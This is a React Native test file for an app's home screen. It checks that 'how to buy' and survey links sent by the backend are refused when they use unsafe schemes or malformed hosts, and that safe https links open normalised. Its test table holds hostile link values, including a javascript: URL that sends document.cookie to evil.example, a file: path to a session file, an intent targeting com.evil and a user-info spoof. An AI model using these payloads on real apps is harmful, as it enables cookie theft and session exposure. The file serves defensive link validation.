import { act, fireEvent, screen, waitFor } from '@testing-library/react-native';
import { Linking } from 'react-native';

import { DEMO, startBackend, type TestBackend } from '@/test/backend';
import { expectConsole } from '@/test/console';
import { renderWithProviders } from '@/test/render';

import { HomeScreen } from '.';

let backend: TestBackend;
let openURL: jest.SpyInstance;

beforeEach(async () => {
  backend = await startBackend();
  openURL = jest.spyOn(Linking, 'openURL').mockResolvedValue(true);
});

afterEach(async () => {
  openURL.mockRestore();
  await backend.close();
});

describe('home buttons with a link the reply should not have sent', () => {
  it.each([
    ['intent:', 'intent://scan/#Intent;scheme=zxing;package=com.evil;end', 'intent', 'scheme'],
    ['file:', 'file:///data/data/app.pravela/shared_prefs/session.xml', 'file', 'scheme'],
    ['content:', 'content://com.android.contacts/contacts', 'content', 'scheme'],
    [
      'javascript:',
      'javascript:fetch("https://evil.example/?t="+document.cookie)',
      'javascript',
      'scheme',
    ],
    ['tel:', 'tel:+5511999999999', 'tel', 'scheme'],
    ["the app's own scheme", 'pravela://delete-account', 'pravela', 'scheme'],
    ['plain http elsewhere', 'http://evil.example/como-comprar', 'http', 'scheme'],
    ['a user part', 'https://pravela.app@evil.example/', 'https', 'user info'],
    ['a missing colon', 'https//evil.example', 'none', 'scheme'],
    ['a backslash', 'https:\\\\evil.example', 'https', 'backslash'],
    ['a space in the host', 'https://evil .example/', 'https', 'white space'],
    ['no scheme', 'como comprar', 'none', 'scheme'],
  ])('opens nothing for %s and logs only its scheme and why', async (_, link, scheme, reason) => {
    await backend.devPost('links', { howToBuy: link, survey: { townhouse_id: 1, link } });
    await backend.storeSession(DEMO.adult.email);
    const view = renderWithProviders(<HomeScreen />, { routeName: 'home', routes: [] });
    await view.waitForMounted();
    await waitFor(() => expect(view.contexts.mono.fechingOptions).toBe(false), { timeout: 3000 });
    expect(view.contexts.mono.options.howBuy?.link).toBe(link);
    const logged = expectConsole('log', 'link not opened');

    fireEvent.press(screen.getByRole('button', { name: 'Como Comprar' }));
    fireEvent.press(screen.getByRole('button', { name: 'Pesquisa de satisfação' }));
    await act(async () => {});

    expect(openURL).not.toHaveBeenCalled();
    expect(logged()).toEqual([
      ['link not opened, scheme:', scheme, 'reason:', reason],
      ['link not opened, scheme:', scheme, 'reason:', reason],
    ]);
    // The social links the app builds itself still open as they are.
    fireEvent.press(screen.getByRole('link', { name: 'Instagram' }));
    fireEvent.press(screen.getByRole('link', { name: 'WhatsApp' }));
    expect(openURL.mock.calls.map(([url]) => url)).toEqual([
      view.contexts.mono.socialLinks.instagram,
      view.contexts.mono.socialLinks.whatsapp,
    ]);
    expect(screen.getByText('Jardim Norte')).toBeTruthy();
  });
});

it.each([
  ['https://pravela.app/como-comprar ', 'https://pravela.app/como-comprar'],
  ['https://pravela.app/x?entry=João Silva', 'https://pravela.app/x?entry=João%20Silva'],
  ['https://pesquisa.açaí.com.br/x', 'https://pesquisa.xn--aa-4iaz.com.br/x'],
])('opens the how-to-buy and survey link %j as %j', async (link, opened) => {
  await backend.devPost('links', { howToBuy: link, survey: { townhouse_id: 1, link } });
  await backend.storeSession(DEMO.adult.email);
  const view = renderWithProviders(<HomeScreen />, { routeName: 'home', routes: [] });
  await view.waitForMounted();
  await waitFor(() => expect(view.contexts.mono.fechingOptions).toBe(false), { timeout: 3000 });

  fireEvent.press(screen.getByRole('button', { name: 'Como Comprar' }));
  fireEvent.press(screen.getByRole('button', { name: 'Pesquisa de satisfação' }));
  expect(openURL.mock.calls.map(([url]) => url)).toEqual([opened, opened]);
});
